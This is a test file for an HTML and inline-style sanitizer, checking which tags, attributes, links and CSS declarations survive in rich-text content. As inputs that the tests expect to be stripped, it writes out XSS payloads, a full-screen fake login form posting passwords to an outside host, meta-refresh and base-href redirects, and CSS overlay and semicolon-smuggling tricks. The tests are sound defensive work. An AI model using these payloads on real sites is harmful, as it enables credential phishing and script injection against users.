// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { filterStyle, sanitizeHtml } from './sanitize'

/** The sanitised HTML as a tree, to ask what survived. */
function tree(html: string): HTMLTemplateElement {
  const t = document.createElement('template')
  t.innerHTML = sanitizeHtml(html)
  return t
}

// A company introduction that covered the whole screen with a sign-in posting to another host.
const FAKE_SIGN_IN =
  '<p>公司简介</p>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<h3>登录已失效，请重新登录</h3>' +
  '<form action="http://other-host.example/collect" method="post">' +
  '<input name="account" placeholder="账号"><input type="password" name="pwd" placeholder="密码">' +
  '<button type="submit">登录</button></form></div>'

describe('sanitizeHtml', () => {
  it.each([
    ['<p>a<script>alert(1)</script></p>', '<p>a</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<iframe src="http://evil.example"></iframe><p>b</p>', '<p>b</p>'],
  ])('removes what runs code from %s', (dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean)
  })

  it('keeps the rich text the editor writes', () => {
    const html =
      '<p><strong>粗</strong><u>线</u><span style="font-size: 24px;">大</span></p><ol><li>一</li></ol><ul><li>二</li></ul><p><img src="http://localhost/api/files/1.png" alt="图像"></p>'
    expect(sanitizeHtml(html)).toBe(html)
  })

  it.each([null, undefined, ''])('turns %s into an empty text', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })

  it('leaves of a full-screen fake sign-in only its text, in the flow and with no field or form', () => {
    const t = tree(FAKE_SIGN_IN)
    expect(t.content.querySelector('form, input, button')).toBeNull()
    expect(t.innerHTML).not.toMatch(/other-host|password|position|z-index|inset/)
    expect(t.content.querySelector('div')!.getAttribute('style')).toBe('background:#fff;')
    // the controls' own words stay as plain text
    expect(t.content.textContent).toBe('公司简介登录已失效，请重新登录登录')
  })

  it('drops a style element placed after other content, with all its rules', () => {
    const html = '<p>x</p><style>nav{display:none!important} body::after{content:"登录已失效";position:fixed;inset:0;background:#fff}</style>'
    expect(sanitizeHtml(html)).toBe('<p>x</p>')
  })

  it('drops a form without action, so no field can reload the app with what was typed', () => {
    expect(sanitizeHtml('<form><p>请输入密码</p><input type="password" name="pwd"><button>确定</button></form>')).toBe('<p>请输入密码</p>确定')
  })

  it.each([
    ['form', '<form action="http://other.example"><p>t</p></form>'],
    ['input', '<p>t<input value="v"></p>'],
    ['button', '<p>t<button>b</button></p>'],
    ['select and option', '<p>t<select><option>o</option></select></p>'],
    ['textarea', '<p>t<textarea>v</textarea></p>'],
    ['link', '<link rel="stylesheet" href="http://other.example/x.css"><p>t</p>'],
    ['meta', '<meta http-equiv="refresh" content="0;url=http://other.example"><p>t</p>'],
    ['base', '<base href="http://other.example/"><p>t</p>'],
    ['iframe', '<iframe srcdoc="<p>x</p>"></iframe><p>t</p>'],
    ['object', '<object data="http://other.example/x.swf"></object><p>t</p>'],
    ['embed', '<embed src="http://other.example/x.swf"><p>t</p>'],
    ['svg with its own style', '<svg><style>nav{display:none}</style></svg><p>t</p>'],
  ])('keeps no %s', (_name, html) => {
    const t = tree(html)
    expect(t.content.querySelector('form, input, button, select, option, textarea, style, link, meta, base, iframe, object, embed, svg')).toBeNull()
    expect(t.content.textContent).toContain('t')
  })

  it.each([
    ['action', '<div action="http://other.example">t</div>'],
    ['formaction', '<div formaction="http://other.example">t</div>'],
    ['form', '<label form="f">t</label>'],
    ['popover', '<div popover="manual">t</div>'],
  ])('keeps no %s attribute', (name, html) => {
    const el = tree(html).content.firstElementChild!
    expect(el.hasAttribute(name)).toBe(false)
    expect(el.textContent).toBe('t')
  })

  it.each([
    ['https://example.com/a?b=1', true],
    ['http://example.com/', true],
    ['  HTTPS://example.com/x', true],
    ['javascript:alert(1)', false],
    ['JaVaScRiPt:alert(1)', false],
    ['data:text/html,<b>x</b>', false],
    ['vbscript:x', false],
    ['mailto:a@example.com', false],
    ['tel:10086', false],
    ['//other.example/x', false],
    ['/pages/user/card?id=1', false],
    ['#top', false],
  ])('link to %s stays a link: %s', (href, kept) => {
    const a = tree(`<a href="${href}">链接</a>`).content.querySelector('a')!
    expect(a.textContent).toBe('链接')
    expect(a.hasAttribute('href')).toBe(kept)
    if (kept) {
      expect(a.getAttribute('target')).toBe('_blank')
      expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    } else {
      expect(a.hasAttribute('target')).toBe(false)
    }
  })

  it('keeps images, also inside links', () => {
    const t = tree('<a href="https://example.com/"><img src="https://img.example.com/1.png" alt="产品"></a>')
    expect(t.content.querySelector('a img')!.getAttribute('src')).toBe('https://img.example.com/1.png')
  })
})

describe('inline style', () => {
  it.each([
    // text and font, colours, alignment, spacing, widths, borders, list style, display inline/block
    'color: red',
    'color:#ff0000',
    'color: rgb(255, 0, 0)',
    'background-color: rgba(0,0,0,.5)',
    'background: #fff',
    'font-size: 14px !important',
    'font-weight: bold',
    'font-style: italic',
    'font-family: "Microsoft YaHei", 宋体, sans-serif',
    'line-height: 1.75',
    'letter-spacing: 1px',
    'text-align: center',
    'text-decoration: underline',
    'text-indent: 2em',
    'margin: 10px 0',
    'margin-top: 8px',
    'margin: 0 auto',
    'padding: 0 1em',
    'padding-left: 4px',
    'width: 100%',
    'max-width: 300px',
    'height: auto',
    'border: 1px solid #ddd',
    'border-left: 3px solid rgb(1,2,3)',
    'border-radius: 4px',
    'list-style-type: decimal',
    'display: inline',
    'display: block',
    'COLOR: Red',
  ])('keeps %s', (style) => {
    expect(filterStyle(style)).toBe(style + ';')
  })

  it.each([
    // what moves a box out of the flow or over the page
    'position: fixed',
    'position: absolute',
    'z-index: 2147483647',
    'inset: 0',
    'top: 0',
    'left: 0',
    'right: 0',
    'bottom: 0',
    'transform: translateY(-100px)',
    'float: left',
    'margin: -100px 0 0',
    'margin-top: -50vh',
    'padding-left: -1px',
    'text-indent: -9999px',
    'content: "登录已失效"',
    'display: none',
    'display: flex',
    'display: contents',
    'opacity: 0',
    'height: 100vh',
    'height: 5000px',
    'clip-path: inset(0)',
    // values that load, compute or could hide a `;`
    'background: url(http://other.example/x.png)',
    'background-color: red url(x)',
    'list-style: url(x.png)',
    'width: calc(100% + 500px)',
    'color: var(--lj-brand)',
    'color: expression(alert(1))',
    'font-family: "a\\"b"',
    'color: red /* x */',
    '\\70osition: fixed',
  ])('drops %s', (style) => {
    expect(filterStyle(style)).toBe('')
  })

  it.each([
    ['width: 100px; position: fixed; color: red', 'width: 100px;color: red;'],
    ['max-width:100%;height:auto;width: 900px;', 'max-width:100%;height:auto;width: 900px;'],
    ['font-family: "a;position:fixed;inset:0"; color: red', 'color: red;'],
    ['color: rgb(1;position:fixed); margin: 0', 'margin: 0;'],
  ])('of %j keeps %j', (style, kept) => {
    expect(filterStyle(style)).toBe(kept)
  })

  it('takes the style attribute off when nothing of it is kept', () => {
    expect(sanitizeHtml('<p style="position:fixed;top:0">t</p>')).toBe('<p>t</p>')
    expect(sanitizeHtml('<span style="color:red;position:fixed">t</span>')).toBe('<span style="color:red;">t</span>')
  })
})
